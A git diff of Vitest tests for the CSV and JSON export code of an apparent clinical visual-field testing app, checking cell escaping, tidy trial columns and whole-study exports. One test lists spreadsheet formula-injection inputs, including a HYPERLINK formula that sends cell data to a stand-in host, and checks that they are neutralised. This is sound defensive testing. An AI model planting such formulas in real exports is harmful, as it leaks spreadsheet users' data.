@@ -1,8 +1,11 @@
 import { describe, expect, it } from 'vitest';
 import type { Patient, Trial } from '../../src/api/types';
 import { session, trial } from './fixtures';
-import { CSV_COLUMNS, csvCell, trialsCsv } from '../../src/export/csv';
+import type { Session, SessionWithTrials } from '../../src/api/types';
+import { csvCell, type Cell } from '../../src/export/csv';
 import { sessionJson } from '../../src/export/json';
+import { CANCELLED, studyJson, studySummaryCsv, studyTrialsCsv, TOO_LARGE, type StudyRequest } from '../../src/export/study';
+import { KNOWN_SUMMARY_COLUMNS, SESSION_COLUMNS, summaryIndices, TRIAL_COLUMNS, trialsCsv } from '../../src/export/tidy';
 
 const patient: Patient = {
   id: 'p', external_id: 'MRN, 7', first_name: 'Ada', last_name: 'Berg', dob: null, notes: '', archived: false,
@@ -28,38 +31,131 @@ function parseCsv(text: string): string[][] {
 }
 
 describe('csvCell', () => {
-  it.each<[unknown, string]>([
+  it.each<[Cell, string]>([
     [null, ''], [undefined, ''], [0, '0'], [-1.5, '-1.5'], [Number.NaN, ''], [true, 'true'], [false, 'false'],
+    [412.0625, '412.0625'], [1e-7, '1e-7'],
     ['plain', 'plain'], ['a,b', '"a,b"'], ['say "hi"', '"say ""hi"""'], ['line\nbreak', '"line\nbreak"'], [' ', '" "'], ['', ''],
+    ['Łucja Dvořák', 'Łucja Dvořák'],
   ])('%j -> %s', (v, out) => expect(csvCell(v)).toBe(out));
+
+  // A spreadsheet runs text that starts with these; numbers stay numbers, whatever their sign.
+  it.each<[string, string]>([
+    ['=HYPERLINK("http://x/"&A2,"open")', `"'=HYPERLINK(""http://x/""&A2,""open"")"`],
+    ['=1+2', "'=1+2"], ['+1', "'+1"], ['-17', "'-17"], ['@SUM(A1)', "'@SUM(A1)"],
+    ['\tx', "'\tx"], ['\rx', `"'\rx"`], ['a=b', 'a=b'], ["'quoted", "'quoted"],
+  ])('neutralises the text %j', (v, out) => expect(csvCell(v)).toBe(out));
+
+  it('leaves negative numbers alone', () => expect(csvCell(-5)).toBe('-5'));
 });
 
-describe('trials as CSV', () => {
-  it('has one row per trial with every field, read back unchanged', () => {
-    const trials = [
-      trial(0),
-      trial(1, { is_catch: true, outcome: 'false_alarm', rt_ms: null, response_key: null, stim_json: '{"note":"a, \\"b\\"\\nc"}', extra_json: '{"k":[1,2]}' }),
-      trial(2, { outcome: 'miss', onset_ts_ms: null, frame_drops: 3 }),
-    ];
-    const text = trialsCsv(session(trials), patient);
-    expect(text.endsWith('\r\n')).toBe(true);
-    const rows = parseCsv(text);
-    expect(rows[0]).toEqual([...CSV_COLUMNS]);
-    expect(rows).toHaveLength(4);
-    const col = (r: number, name: string) => rows[r][rows[0].indexOf(name)];
-    expect(col(1, 'external_id')).toBe('MRN, 7');
-    expect(col(1, 'response_key')).toBe(' ');
-    expect(col(2, 'stim_json')).toBe('{"note":"a, \\"b\\"\\nc"}');
-    expect(col(2, 'extra_json')).toBe('{"k":[1,2]}');
-    expect(col(2, 'rt_ms')).toBe('');
-    expect(col(2, 'is_catch')).toBe('true');
-    expect(col(3, 'onset_ts_ms')).toBe('');
-    expect(col(3, 'frame_drops')).toBe('3');
-    for (const r of rows) expect(r).toHaveLength(CSV_COLUMNS.length);
+describe('trials as tidy CSV', () => {
+  const stim = (o: object) => JSON.stringify(o);
+  const trials = [
+    trial(0, { rt_ms: 312.4567, stim_json: stim({ x_deg: -10, y_deg: 0, size_deg: 0.5, color: '#ffffff' }), extra_json: '{"foreperiod_ms":412}' }),
+    trial(1, { is_catch: true, outcome: 'false_alarm', rt_ms: null, response_key: null, stim_json: 'null', extra_json: '{"foreperiod_ms":900,"window_ts_ms":5000.25}' }),
+    trial(2, {
+      outcome: 'correct', response_key: 'f', stim_json: stim({ x_deg: 0, y_deg: 0, size_deg: 2, color: '#3b82f6', shape: 'circle', kind: 'left', future: [1] }),
+      extra_json: '{"foreperiod_ms":500,"expected_key":" ","note":"=1+2"}',
+    }),
+    trial(3, { outcome: 'miss', onset_ts_ms: null, frame_drops: 3, stim_json: 'not json', extra_json: null }),
+    trial(4, { stim_json: stim({ x_deg: 15, y_deg: 1.5, blind_spot_check: true, contrast: 1, duration_ms: 200 }), response_key: '=1+2' }),
+  ];
+  const rows = parseCsv(trialsCsv(session(trials), patient));
+  const col = (r: number, name: string) => rows[r][rows[0].indexOf(name)];
+
+  it('has snake_case columns, the same for every test type, and a cell for each', () => {
+    expect(rows[0]).toEqual([...TRIAL_COLUMNS]);
+    for (const c of rows[0]) expect(c).toMatch(/^[a-z][a-z0-9_]*$/);
+    expect(rows).toHaveLength(6);
+    for (const r of rows) expect(r).toHaveLength(TRIAL_COLUMNS.length);
+    expect(trialsCsv(session(trials), patient).endsWith('\r\n')).toBe(true);
   });
 
+  it.each<[number, string, string]>([
+    [1, 'external_id', 'MRN, 7'], [1, 'protocol', 'Std'], [1, 'trial_id', '1'], [1, 'rt_ms', '312.4567'],
+    [1, 'response_key', 'space'], [1, 'onset_ts_ms', '1000.5'], [1, 'foreperiod_ms', '412'],
+    [1, 'stim_x_deg', '-10'], [1, 'stim_y_deg', '0'], [1, 'stim_size_deg', '0.5'], [1, 'stim_color', '#ffffff'],
+    [1, 'stim_shape', ''], [1, 'stim_other', ''], [1, 'extra_other', ''], [1, 'is_catch', 'false'],
+    [2, 'is_catch', 'true'], [2, 'rt_ms', ''], [2, 'response_key', ''], [2, 'stim_x_deg', ''], [2, 'window_ts_ms', '5000.25'],
+    [3, 'response_key', 'f'], [3, 'expected_key', 'space'], [3, 'stim_kind', 'left'], [3, 'stim_shape', 'circle'],
+    [3, 'stim_other', '{"future":[1]}'], [3, 'extra_other', '{"note":"=1+2"}'],
+    [4, 'onset_ts_ms', ''], [4, 'frame_drops', '3'], [4, 'stim_other', 'not json'], [4, 'foreperiod_ms', ''],
+    [5, 'blind_spot_check', 'true'], [5, 'stim_contrast', '1'], [5, 'stim_duration_ms', '200'], [5, 'response_key', "'=1+2"],
+  ])('row %i: %s is %j', (r, name, value) => expect(col(r, name)).toBe(value));
+
   it('of a session without trials is the header alone', () => {
-    expect(parseCsv(trialsCsv(session([])))).toEqual([[...CSV_COLUMNS]]);
+    expect(parseCsv(trialsCsv(session([])))).toEqual([[...TRIAL_COLUMNS]]);
+  });
+});
+
+describe('summary indices', () => {
+  it('reads every index by its column, RT indices also from older summaries', () => {
+    const m = summaryIndices(JSON.stringify({
+      test_type: 'visual_field', trials: 40, counts: { hit: 30, miss: 10 }, mean_ms: 300, median_ms: 290, accuracy: 0.75,
+      rt: { n: 30, mean_ms: 300, median_ms: 290, sd_ms: 40.5, lapses: 2 },
+      visual_field: {
+        locations: [{ x_deg: 1 }], false_positive_rate: 0.1, fixation_losses: 1, fixation_loss_rate: 0.2,
+        reliability: { reliable: false }, quadrants: { superior_left: { presented: 10, seen: 8 } }, meanDeviation: -2.5,
+      },
+    }));
+    expect(Object.fromEntries(m)).toEqual({
+      trials: 40, n_hit: 30, n_miss: 10, rt_n: 30, mean_ms: 300, median_ms: 290, sd_ms: 40.5, lapses: 2, accuracy: 0.75,
+      false_positive_rate: 0.1, fixation_losses: 1, fixation_loss_rate: 0.2, reliable: false,
+      superior_left_presented: 10, superior_left_seen: 8, visual_field_mean_deviation: -2.5,
+    });
+    expect(Object.fromEntries(summaryIndices('{"median_ms":250,"sd_ms":12}'))).toEqual({ median_ms: 250, sd_ms: 12 });
+    expect(summaryIndices('not json').size).toBe(0);
+  });
+});
+
+describe('whole-study files', () => {
+  const mk = (id: string, extra: Partial<SessionWithTrials>): SessionWithTrials => ({ ...session([trial(0), trial(1)]), id, ...extra });
+  const all = [
+    mk('s1', { patient_id: 'p', summary_json: '{"rt":{"median_ms":250},"visual_field":{"pattern_sd":1.5}}', environment_json: '{"eye":"left"}', test_type: 'visual_field' }),
+    mk('s2', { patient_id: 'q', summary_json: null, session_label: 'post', trials: [] }),
+  ];
+  const patients = new Map([['p', patient]]);
+  const request = (over: Partial<StudyRequest> = {}): StudyRequest => ({
+    sessions: all.map(({ trials: _, ...s }) => s), patient: (id) => patients.get(id), load: async (id) => all.find((s) => s.id === id)!, ...over,
+  });
+  const text = (b: Uint8Array) => new TextDecoder().decode(b);
+
+  it('summary: one row per session, every index a column, the eye where stored', () => {
+    const rows = parseCsv(text(studySummaryCsv(request().sessions, request().patient)));
+    expect(rows[0]).toEqual([...SESSION_COLUMNS, ...KNOWN_SUMMARY_COLUMNS, 'visual_field_pattern_sd']);
+    const col = (r: number, name: string) => rows[r][rows[0].indexOf(name)];
+    expect(rows).toHaveLength(3);
+    expect([col(1, 'session_id'), col(1, 'external_id'), col(1, 'eye'), col(1, 'median_ms'), col(1, 'visual_field_pattern_sd')]).toEqual(['s1', 'MRN, 7', 'left', '250', '1.5']);
+    expect([col(2, 'session_id'), col(2, 'external_id'), col(2, 'eye'), col(2, 'session_label'), col(2, 'median_ms')]).toEqual(['s2', '', '', 'post', '']);
+  });
+
+  it('trials: every trial of every session in one table, with progress', async () => {
+    const seen: [number, number][] = [];
+    const rows = parseCsv(text(await studyTrialsCsv(request({ progress: (d, t) => seen.push([d, t]) }))));
+    expect(rows[0]).toEqual([...TRIAL_COLUMNS]);
+    expect(rows.slice(1).map((r) => r[0])).toEqual(['s1', 's1']);
+    expect(seen).toEqual([[0, 2], [1, 2], [2, 2]]);
+  });
+
+  it('JSON: the same rows as objects with the same names', async () => {
+    const doc = JSON.parse(text(await studyJson(request(), new Date('2026-03-02T00:00:00Z'))));
+    expect(doc.format).toBe('tessellane-study');
+    expect(doc.sessions.map((s: Record<string, unknown>) => [s.session_id, s.eye, s.median_ms])).toEqual([['s1', 'left', 250], ['s2', null, null]]);
+    expect(doc.trials).toHaveLength(2);
+    expect(Object.keys(doc.trials[0])).toEqual([...TRIAL_COLUMNS]);
+    expect(doc.trials[0]).toMatchObject({ session_id: 's1', response_key: 'space', rt_ms: 250, is_catch: false });
+  });
+
+  it('stops when cancelled, and on a failed read with its text', async () => {
+    await expect(studyTrialsCsv(request({ cancelled: () => true }))).rejects.toBe(CANCELLED);
+    await expect(studyJson(request({ load: async () => { throw 'session s1'; } }))).rejects.toBe('session s1');
+  });
+
+  it('refuses an export larger than one file can take', async () => {
+    await expect(studyTrialsCsv(request({ maxBytes: 2000 }))).resolves.toBeInstanceOf(Uint8Array);
+    await expect(studyTrialsCsv(request({ maxBytes: 500 }))).rejects.toBe(TOO_LARGE);
+    await expect(studyJson(request({ maxBytes: 500 }))).rejects.toBe(TOO_LARGE);
+    expect(() => studySummaryCsv(request().sessions, request().patient, 500)).toThrow(TOO_LARGE);
   });
 });
 
